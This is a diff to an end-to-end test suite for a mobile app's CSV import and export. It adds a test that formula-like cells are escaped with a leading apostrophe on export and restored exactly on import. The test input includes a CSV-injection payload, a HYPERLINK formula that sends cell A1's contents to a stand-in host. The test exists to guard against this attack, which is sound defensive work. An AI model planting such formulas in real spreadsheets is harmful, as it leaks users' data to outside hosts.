@@ -1,3 +1,4 @@
+import { spawnSync } from 'node:child_process';
 import { readFile } from 'node:fs/promises';
 import type { Locator, Page } from 'playwright-core';
 import { describe, expect, it } from 'vitest';
@@ -66,12 +67,20 @@ async function importFile(page: Page, screen: Locator, file: CsvFile) {
   await pickFile(page, screen, file);
   const confirm = dialog(page);
   await expect.poll(() => confirm.locator('h2').textContent()).toBe('Confirm Import');
-  const lines = await confirm.locator('li').allInnerTexts();
+  const lines = await confirm.locator('.custom-modal-list li').allInnerTexts();
+  const skipped = await confirm
+    .getByRole('list', { name: 'Not imported' })
+    .locator('li')
+    .allInnerTexts();
   await confirm.getByRole('button', { name: 'Confirm' }).click();
   await expect
     .poll(() => page.locator('dialog[open] h2').allTextContents())
     .not.toContain('Confirm Import');
-  return { lines: lines.map((line) => line.replace(/\s+/g, ' ')), done: await message(page) };
+  return {
+    lines: lines.map((line) => line.replace(/\s+/g, ' ')),
+    skipped,
+    done: await message(page),
+  };
 }
 
 async function customList(page: Page, name: string, texts: string[], selected: number) {
@@ -136,6 +145,7 @@ describe('items CSV file', () => {
     });
     expect(result).toEqual({
       lines: ['Doors, "front": 3 Sub-items', 'Notes: Roof void'],
+      skipped: [],
       done: 'Success: Items Added Successfully!',
     });
     await target.getByRole('button', { name: 'Back' }).click();
@@ -164,6 +174,54 @@ describe('items CSV file', () => {
     ]);
   });
 
+  it("exports formula-like cells as text that Python's csv reads, and brings them back exactly", async () => {
+    const page = await phone(withoutPickers);
+    const formula = '=HYPERLINK("http://example.test/?"&A1,"x")';
+    await customList(page, formula, ['+1', '-2 mm', '@SUM(A1)', "'=quoted"], 0);
+    const screen = await importExportScreen(page);
+    await screen.getByRole('checkbox', { name: `${formula}:` }).click();
+    const downloading = page.waitForEvent('download');
+    await screen.getByRole('button', { name: 'Export Selected Items To CSV' }).click();
+    const exported = await readFile(await (await downloading).path());
+    expect(await message(page)).toBe('Success: CSV file created.');
+    // Python's csv module, as a spreadsheet tool would read the file: every cell is text.
+    const python = spawnSync(
+      'python3',
+      ['-c', 'import csv, json, sys; print(json.dumps(list(csv.reader(sys.stdin))))'],
+      { input: exported, encoding: 'utf8' },
+    );
+    expect(python.status, python.stderr).toBe(0);
+    expect(JSON.parse(python.stdout)).toEqual([
+      [...HEADER.split(',')],
+      [`'${formula}`, 'true', 'List', '0', "'+1", "'+1", "'-2 mm", "'@SUM(A1)", "''=quoted"],
+    ]);
+
+    const fresh = await phone();
+    const target = await importExportScreen(fresh);
+    const result = await importFile(fresh, target, {
+      name: 'formulas.csv',
+      mimeType: 'text/csv',
+      buffer: exported,
+    });
+    expect(result).toEqual({
+      lines: [`${formula}: 4 Sub-items`],
+      skipped: [],
+      done: 'Success: Items Added Successfully!',
+    });
+    const [row] = await query<{ id: number; current_val: string }>(
+      fresh,
+      'SELECT id, current_val FROM Tabs WHERE name = ?',
+      [formula],
+    );
+    expect(row.current_val).toBe('+1');
+    const tasks = await query<{ task_item: string }>(
+      fresh,
+      'SELECT task_item FROM Tasks WHERE tab_id = ? ORDER BY id',
+      [row.id],
+    );
+    expect(tasks.map((task) => task.task_item)).toEqual(['+1', '-2 mm', '@SUM(A1)', "'=quoted"]);
+  });
+
   it('imports a spreadsheet file and refuses other files with "Error"', async () => {
     const page = await phone();
     const log = collectLog(page);
@@ -177,10 +235,13 @@ describe('items CSV file', () => {
     ].join('\r\n');
     expect(await importFile(page, screen, csv('sheet.csv', sheet, ''))).toEqual({
       lines: ['Zone B: North wing', 'Checks: 2 Sub-items'],
+      skipped: ['Not imported (1):', 'Line 4: Can Search is "maybe"'],
       done: 'Success: Items Added Successfully!',
     });
     expect((await storedNames(page)).slice(0, 2)).toEqual(['Zone B', 'Checks']);
-    expect(log.some((line) => line.includes('record 4 dropped: Can Search is "maybe"'))).toBe(true);
+    expect(
+      log.some((line) => line.includes('record 4 (line 4) dropped: Can Search is "maybe"')),
+    ).toBe(true);
 
     const before = await query(page, 'SELECT COUNT(*) AS n FROM Tabs');
     await pickFile(
@@ -196,7 +257,9 @@ describe('items CSV file', () => {
     });
     expect(await message(page)).toBe('Error: The file is not a CSV file.');
     await pickFile(page, screen, csv('wrong.csv', 'Name,Value\nOther,x'));
-    expect(await message(page)).toBe('Error: An error occurred while importing the CSV file.');
+    expect(await message(page)).toBe(
+      'Error: An error occurred while importing the CSV file. The header has no "Item Name" column: the file\'s first line must name the columns "Item Name", "Can Search", "Tab Type", "Mode", "Current Value", "List Items".',
+    );
     await pickFile(
       page,
       screen,
